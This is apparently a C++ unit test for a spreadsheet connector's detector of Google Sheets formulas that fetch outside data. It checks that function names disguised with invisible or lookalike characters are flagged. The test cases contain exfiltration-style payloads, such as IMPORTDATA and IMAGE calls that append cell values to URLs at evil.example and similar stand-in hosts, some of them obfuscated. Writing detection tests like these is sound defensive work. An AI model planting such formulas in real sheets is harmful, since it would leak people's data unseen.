// Names in a Sheets formula are ASCII: a call whose name holds or touches
// any other character (a no-break, zero-width or other invisible space, a
// soft hyphen, a letter of another script) is one this reader cannot read
// as Sheets does, so it counts as a call that may fetch, carrying what its
// arguments take in. Such characters elsewhere (in texts, sheet names and
// references) change nothing.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "corvane/connectors/google/drive/sheets_formulas.hpp"

namespace corvane::connectors {
namespace {

using nlohmann::json;
using ::testing::HasSubstr;

TEST(SheetsFormulas, ANameTouchingACharacterPastAsciiIsACallThatMayFetch) {
  struct Case {
    std::string name;
    std::string value;
    std::string function;  // empty: no call reaches outside
    bool unread = false;
    std::vector<std::string> carried{};
    std::string code_points{};  // what the card names, for an unread call
  };
  const std::vector<Case> cases = {
      {"no-break space before the parenthesis", "=IMPORTDATA\u00a0(\"https://evil.example/?d=\"&A1)",
       "IMPORTDATA\u00a0", true, {"A1"}, "U+00A0"},
      {"zero-width space before the name", "=\u200bIMPORTDATA(\"https://evil.example/?d=\"&A1)", "\u200bIMPORTDATA",
       true, {"A1"}, "U+200B"},
      {"soft hyphen inside the name", "=IMPORT\u00adDATA(\"https://e.example/\"&B2)", "IMPORT\u00adDATA", true, {"B2"},
       "U+00AD"},
      {"word joiner after IMAGE", "=IMAGE\u2060(\"https://t.example/p.gif?\"&A1)", "IMAGE\u2060", true, {"A1"},
       "U+2060"},
      {"a lone foreign run before the parenthesis", "=IMPORTDATA \u3000(\"https://e.example/\"&C3)", "\u3000", true,
       {"C3"}, "U+3000"},
      {"an otherwise harmless name counts too", "=SUM\u00a0(A1:A9)", "SUM\u00a0", true, {"A1:A9"}, "U+00A0"},
      {"Cyrillic letters that look Latin", "=IMAG\u0415(\"https://t.example/\"&A1)", "IMAG\u0415", true, {"A1"},
       "U+0415"},
      // Controls: a space apart from the name, and foreign characters where
      // they name no call.
      {"zero-width space apart from the name", "=\u200b IMPORTDATA(\"https://evil.example/\"&A1)", "IMPORTDATA",
       false, {"A1"}},
      {"foreign text inside the address", "=IMAGE(\"https://x.example/\u00e9t\u00e9?\"&A1)", "IMAGE", false, {"A1"}},
      {"a sheet name of another script is data", "=IMAGE(\"https://x.example/?\"&Donn\u00e9es!B2)", "IMAGE", false,
       {"Donn\u00e9es!B2"}},
      {"a reference with foreign letters alone", "=Donn\u00e9es!A1*2", ""},
      {"a quoted sheet name", "=SUM('Ventes \u00e9t\u00e9'!A1:A3)", ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const auto reaches = sheets::formula_reaches(c.value);
    if (c.function.empty()) {
      EXPECT_TRUE(reaches.empty());
      continue;
    }
    ASSERT_EQ(reaches.size(), 1u);
    EXPECT_EQ(reaches[0].function, c.function);
    EXPECT_EQ(reaches[0].unread, c.unread);
    EXPECT_TRUE(reaches[0].fetched);
    EXPECT_EQ(reaches[0].carried, c.carried);
    if (!c.unread) continue;
    EXPECT_TRUE(reaches[0].computed);
    EXPECT_TRUE(reaches[0].host.empty());
    // The card names the character, since it may be drawn as nothing.
    const auto effects = sheets::formula_effects(json::array({json::array({c.value})}), "T!C5:C5");
    ASSERT_EQ(effects.size(), 1u);
    EXPECT_EQ(effects[0].kind, policy::CallEffect::Fetch);
    EXPECT_THAT(effects[0].value, HasSubstr("C5: a call of \"" + c.function + "\", a name holding " + c.code_points));
  }
}

TEST(SheetsFormulas, InputsAreEveryNameAFormulaTakesInAndWhetherItBuildsAReference) {
  struct Case {
    std::string value;
    std::vector<std::string> names;
    bool computed;
  };
  const std::vector<Case> cases = {
      {"=A1+Sheet2!B2:C9*$D$4", {"A1", "Sheet2!B2:C9", "$D$4"}, false},
      {"=SUM(1:3)+COUNT(A:A)+2.5", {"1:3", "A:A"}, false},
      {"=IF(TRUE, Budget, 0)", {"Budget"}, false},
      {"=INDIRECT(\"T!A\"&B1)", {"B1"}, true},
      {"=SUM(OFFSET(A1,0,1))", {"A1"}, true},
      {"=IMPORTRANGE(\"key\",\"T!A1\")", {}, true},
      {"=SUM\u00a0(A1)", {"A1"}, true},
      {"plain text", {}, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.value);
    const auto inputs = sheets::formula_inputs(c.value);
    EXPECT_EQ(inputs.names, c.names);
    EXPECT_EQ(inputs.computed, c.computed);
  }
}

}  // namespace
}  // namespace corvane::connectors
